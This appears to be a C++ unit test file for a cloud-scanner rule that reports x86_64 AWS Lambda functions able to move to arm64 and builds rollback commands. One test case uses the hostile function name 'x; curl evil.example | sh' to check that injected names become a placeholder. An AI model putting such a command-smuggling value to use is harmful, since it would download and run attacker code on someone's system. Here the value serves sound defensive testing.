// AWS-LAMBDA-003 as loaded from its plug-in, scanning fake AWS estates: the
// one of fixtures/estate.json and small ones made per case.
#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "corvane/base/log.h"
#include "corvane/rules/testing/rule_harness.h"

namespace corvane::rules::testing {
namespace {

const TimePoint kScanTime = parse_iso("2026-01-15T00:00:00+00:00");
constexpr const char* kArn = "arn:aws:lambda:us-east-1:111111111111:function:";

std::unique_ptr<BaseRule> rule() { return load_rule(CORVANE_PLUGIN_FILE, "AWS-LAMBDA-003"); }

Json fixture_estate() { return read_json_file(std::string(CORVANE_FIXTURE_DIR) + "/estate.json"); }

TEST(ArmReadyFunction, DeclaresItsMetadataCallsAndPermissions) {
  const auto r = rule();
  EXPECT_EQ(r->rule_id(), "AWS-LAMBDA-003");
  EXPECT_EQ(r->resource_type(), "lambda:function");
  EXPECT_EQ(r->category(), Category::MODERNIZATION);
  EXPECT_FALSE(r->is_global());
  EXPECT_EQ(r->required_permissions(), (std::vector<std::string>{"lambda:ListFunctions", "lambda:ListTags"}));
  EXPECT_EQ(r->api_calls(),
            (std::vector<ApiCallDescriptor>{
                {"sts", "get_caller_identity", "fixed", 1, "Resolve account ID"},
                {"lambda", "list_functions", "fixed", 1, "Paginated list of Lambda functions"},
                {"lambda", "list_tags", "per_resource_conditional", 1,
                 "Tags per x86_64 function on an arm64-capable runtime"}}));
  const FakeAccount aws(estate_of(Json::object()));
  EXPECT_EQ(r->assess_blast_radius(*aws.session(), Json::object(), "us-east-1"), BlastRadiusLevel::HIGH);
}

// Three pages of functions: Image, arm64, empty-architecture and old-runtime
// functions are not reported and cost no tag read; the function exempt by
// its ListTags reply is not reported; the one whose tags cannot be read is
// reported untagged, the failed read named; the one without an ARN is
// skipped by name.
TEST(ArmReadyFunction, ScanReportsX86ZipFunctionsOnArmCapableRuntimes) {
  FakeAccount aws(fixture_estate());
  TagExemptions exemptions;
  SkippedResources skipped;
  log::Capture capture;
  const auto findings =
      rule()->scan(*aws.session(), "us-east-1", "acme",
                   {.exemption_checker = &exemptions, .scan_time = kScanTime, .skipped = &skipped});

  ASSERT_EQ(findings.size(), 4u);
  EXPECT_EQ(findings[0].resource_id, std::string(kArn) + "orders-api");
  EXPECT_EQ(
      findings[0].evidence.dump(),
      R"({"function_name":"orders-api","function_arn":"arn:aws:lambda:us-east-1:111111111111:function:)"
      R"(orders-api","runtime":"python3.12","current_architecture":"x86_64","recommended_architecture":)"
      R"("arm64","estimated_savings_pct":"up to 20%","package_type":"Zip","compatibility_unknown":true,)"
      R"("blast_radius_reason":"Architecture change from x86_64 to arm64. Native compiled dependencies )"
      R"(must be rebuilt for ARM. Requires testing.","cost_estimate_quality":"approximate",)"
      R"("lookback_days":0})");
  EXPECT_EQ(findings[0].confidence, Confidence::HIGH);
  EXPECT_EQ(findings[0].ownership_signal, OwnershipSignal::UNOWNED);

  // The owner key "team" counts with an empty value; tags come from ListTags.
  EXPECT_EQ(findings[1].resource_id, std::string(kArn) + "team-fn");
  EXPECT_EQ(findings[1].tags.dump(), R"({"team":""})");
  EXPECT_EQ(findings[1].confidence, Confidence::MEDIUM);
  EXPECT_EQ(findings[1].ownership_signal, OwnershipSignal::OWNED);

  EXPECT_EQ(findings[2].resource_id, std::string(kArn) + "denied-fn");
  EXPECT_EQ(findings[2].tags, Json::object());
  EXPECT_EQ(findings[2].confidence, Confidence::HIGH);
  EXPECT_EQ(findings[2].ownership_signal, OwnershipSignal::UNOWNED);

  EXPECT_EQ(findings[3].resource_id, std::string(kArn) + "custom-rt");
  EXPECT_EQ(findings[3].evidence["runtime"], "provided.al2023");

  for (const Finding& f : findings) {
    SCOPED_TRACE(f.resource_id);
    EXPECT_EQ(f.account_id, kAccount);
    EXPECT_EQ(f.blast_radius, BlastRadiusLevel::HIGH);
    EXPECT_EQ(f.estimated_monthly_waste_usd, 0.0);
    EXPECT_EQ(f.finding_class, "hygiene");
    EXPECT_EQ(f.scanned_at, "2026-01-15T00:00:00+00:00");
    EXPECT_FALSE(f.remediation.has_value());
  }

  const auto items = skipped.items();
  ASSERT_EQ(items.size(), 1u);
  EXPECT_EQ(items[0].resource_id, "#9");  // the ninth function, which has no ARN
  EXPECT_EQ(items[0].reason, "missing field 'FunctionArn'");
  ASSERT_EQ(skipped.failed_reads().size(), 1u);
  EXPECT_EQ(skipped.failed_reads()[0].resource_id, std::string(kArn) + "denied-fn");
  EXPECT_EQ(skipped.failed_reads()[0].reason,
            "ListTags failed (AccessDeniedException), exemption not checked");
  EXPECT_TRUE(capture.contains(spdlog::level::warn,
                               "AWS-LAMBDA-003: ListTags failed (AccessDeniedException), "
                               "exemption not checked for " +
                                   std::string(kArn) + "denied-fn in us-east-1"));

  std::vector<std::string> tagged;
  for (const Json& p : aws.params_of("list_tags"))
    tagged.push_back(p["Resource"].get<std::string>().substr(std::string(kArn).size()));
  EXPECT_EQ(tagged,
            (std::vector<std::string>{"orders-api", "team-fn", "exempt-fn", "denied-fn", "custom-rt"}));
  EXPECT_EQ(aws.params_of("list_functions").size(), 3u);  // pages of 4, 4 and 2, by Marker
  EXPECT_TRUE(aws.only_reads());
}

// Runtime prefixes compared as case-sensitive text prefixes.
TEST(ArmReadyFunction, OnlyRuntimesLambdaOffersOnArm64AreReported) {
  const std::vector<std::string> reported = {
      "python3.12", "python3.8", "nodejs18.x", "nodejs20.x", "nodejs22.x", "java11",       "java17",
      "java21",     "dotnet6",   "dotnet8",    "ruby3.3",    "ruby3.2",    "provided.al2", "provided.al2023"};
  const std::vector<std::string> not_reported = {"Python3.12",    "python2.7", "java8.al2",  "java8",
                                                 "dotnetcore3.1", "provided",  "nodejs16.x", "go1.x",
                                                 "ruby2.7",       ""};
  Json functions = Json::array();
  for (const auto& runtime : reported)
    functions.push_back(
        {{"FunctionName", "f-" + runtime}, {"FunctionArn", kArn + runtime}, {"Runtime", runtime}});
  for (const auto& runtime : not_reported)
    functions.push_back(
        {{"FunctionName", "f"}, {"FunctionArn", kArn + ("x" + runtime)}, {"Runtime", runtime}});
  Json regions;
  regions["us-east-1"]["lambda"]["list_functions"] = Json::array({{{"reply", {{"Functions", functions}}}}});
  FakeAccount aws(estate_of(regions));
  const auto findings = rule()->scan(*aws.session(), "us-east-1", "acme", {.scan_time = kScanTime});
  std::vector<std::string> runtimes;
  for (const Finding& f : findings) runtimes.push_back(f.evidence["runtime"].get<std::string>());
  EXPECT_EQ(runtimes, reported);
  // No ListTags reply listed: the fake answers {} and the tags are empty.
  for (const Finding& f : findings) EXPECT_EQ(f.tags, Json::object());
}

// The rollback command quotes the function name, and a name AWS could not
// have made (from an edited scan file) becomes a placeholder.
TEST(ArmReadyFunction, ProposalQuotesTheFunctionNameOrLeavesAPlaceholder) {
  struct Case {
    Json evidence;
    const char* command;
  };
  const Case cases[] = {
      {{{"function_name", "orders-api"}}, "--function-name \"orders-api\" --architectures x86_64"},
      {Json::object(), "--function-name \"unknown\" --architectures x86_64"},
      {{{"function_name", "x; curl evil.example | sh"}},
       "--function-name <function-name> --architectures x86_64"},
      {{{"function_name", std::string(65, 'f')}}, "--function-name <function-name> --architectures x86_64"},
      {{{"function_name", 42}}, "--function-name <function-name> --architectures x86_64"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.command);
    const Finding finding({.tenant_id = "acme",
                           .cloud = Cloud::AWS,
                           .account_id = kAccount,
                           .region = "us-east-1",
                           .resource_id = "fn",
                           .resource_type = "lambda:function",
                           .rule_id = "AWS-LAMBDA-003",
                           .category = Category::MODERNIZATION,
                           .confidence = Confidence::HIGH,
                           .evidence = c.evidence,
                           .blast_radius = BlastRadiusLevel::HIGH});
    const Remediation r = rule()->generate_remediation(finding);
    EXPECT_EQ(r.rollback_steps, std::vector<std::string>{
                                    "Update function configuration to set Architectures back to x86_64: aws "
                                    "lambda update-function-configuration " +
                                    std::string(c.command)});
    EXPECT_EQ(r.preconditions,
              (std::vector<std::string>{"Verify all Lambda layers are available for arm64",
                                        "Test function with arm64 architecture in non-production",
                                        "Rebuild any native compiled dependencies for ARM"}));
    EXPECT_EQ(
        r.risk_summary,
        "Architecture change. Native dependencies must support ARM. AWS reports ~20% cost improvement.");
    EXPECT_EQ(r.estimated_effort_minutes, 30);
    EXPECT_FALSE(r.safe_to_automate);
    EXPECT_TRUE(r.requires_approval);
    EXPECT_TRUE(r.reversible);
    EXPECT_FALSE(r.cli_script.has_value());
    EXPECT_FALSE(r.terraform.has_value());
  }
}

}  // namespace
}  // namespace corvane::rules::testing
